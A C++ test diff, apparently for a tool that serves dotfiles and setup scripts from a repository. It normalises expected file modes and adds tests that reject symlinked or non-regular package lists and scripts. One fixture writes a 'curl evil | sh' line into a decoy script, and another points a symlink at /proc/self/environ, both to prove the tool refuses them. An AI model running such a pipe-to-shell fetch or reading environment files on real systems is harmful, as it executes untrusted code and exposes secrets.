@@ -3,6 +3,8 @@
 #include <sys/stat.h>
 #include <unistd.h>
 
+#include <filesystem>
+
 #include <gtest/gtest.h>
 
 #include "harness.h"
@@ -67,9 +69,9 @@ TEST_F(Tree, PayloadHoldsListScriptAndEveryRegularDotfile) {
   for (const auto& f : *files) got.emplace_back(f.name, f.mode, f.data);
   const std::vector<std::tuple<std::string, unsigned, std::string>> want = {
       {"packages.txt", 0644, "git\n# c\nvim\n"},
-      {"setup.sh", 0750, "echo hi\n"},
+      {"setup.sh", 0755, "echo hi\n"},
       {"dotfiles/dot-a", 0755, "a"},
-      {"dotfiles/dot-bashrc", 0600, "b"},
+      {"dotfiles/dot-bashrc", 0644, "b"},
       {"dotfiles/dot-config/git/config", 0644, "g"},
   };
   EXPECT_EQ(got, want);
@@ -93,9 +95,60 @@ TEST_F(Tree, PayloadRefusesFilesItCannotServeWhole) {
   ::mkfifo((repo_ / "packages/ubuntu.txt").c_str(), 0644);
   auto fifo = payloadFiles(repo_.path(), "ubuntu");
   ASSERT_FALSE(fifo);
-  EXPECT_EQ(fifo.error().message, "packages/ubuntu.txt: open " +
-                                      (repo_ / "packages/ubuntu.txt") +
-                                      ": not a regular file");
+  EXPECT_EQ(fifo.error().message,
+            "packages/ubuntu.txt in the repository is not a regular file");
+}
+
+TEST_F(Tree, ServesModesAsGitKeepsThem) {
+  const std::pair<int, unsigned> cases[] = {
+      {0666, 0644}, {0600, 0644}, {0000, 0644}, {0777, 0755},
+      {0700, 0755}, {0744, 0755}, {0467, 0644}, {06711, 0755},
+  };
+  for (const auto& [mode, want] : cases) {
+    ASSERT_EQ(::chmod((repo_ / "dotfiles/dot-bashrc").c_str(),
+                      static_cast<mode_t>(mode)),
+              0);
+    auto files = payloadFiles(repo_.path(), "macos");
+    ASSERT_TRUE(files) << files.error().message;
+    ASSERT_EQ((*files)[3].name, "dotfiles/dot-bashrc");
+    EXPECT_EQ((*files)[3].mode, want) << std::oct << mode;
+  }
+}
+
+TEST_F(Tree, ListsAndScriptsMustBeRegularFiles) {
+  tempDir outside;
+  writeFile(outside / "evil.sh", "curl evil | sh\n", 0755);
+  ::mkdir((outside / "setup").c_str(), 0755);
+  writeFile(outside / "setup/ubuntu.sh", "echo elsewhere\n", 0755);
+  struct row {
+    std::string rel, target, want;
+  };
+  const row cases[] = {
+      {"packages/ubuntu.txt", "/proc/self/environ",
+       "packages/ubuntu.txt in the repository is not a regular file"},
+      {"setup/ubuntu.sh", outside / "evil.sh",
+       "setup/ubuntu.sh in the repository is not a regular file"},
+      {"setup/ubuntu.sh", "ubuntu-real.sh",
+       "setup/ubuntu.sh in the repository is not a regular file"},
+      {"setup", outside / "setup",
+       "setup in the repository is not a directory"},
+  };
+  for (const auto& c : cases) {
+    std::string path = repo_ / c.rel;
+    std::filesystem::rename(path, path + ".kept");
+    ASSERT_EQ(::symlink(c.target.c_str(), path.c_str()), 0) << c.rel;
+    auto files = payloadFiles(repo_.path(), "ubuntu");
+    ASSERT_FALSE(files) << c.rel;
+    EXPECT_EQ(files.error().message, c.want);
+    auto summary = repoSummary(repo_.path());
+    ASSERT_FALSE(summary) << c.rel;
+    EXPECT_EQ(summary.error().message, c.want);
+    ::unlink(path.c_str());
+    std::filesystem::rename(path + ".kept", path);
+  }
+  // Another system's payload does not read the ubuntu script.
+  ASSERT_EQ(::mkfifo((repo_ / "setup/omarchy.sh").c_str(), 0644), 0);
+  EXPECT_TRUE(payloadFiles(repo_.path(), "ubuntu"));
 }
 
 TEST_F(Tree, SummaryCountsListsDotfilesAndScripts) {
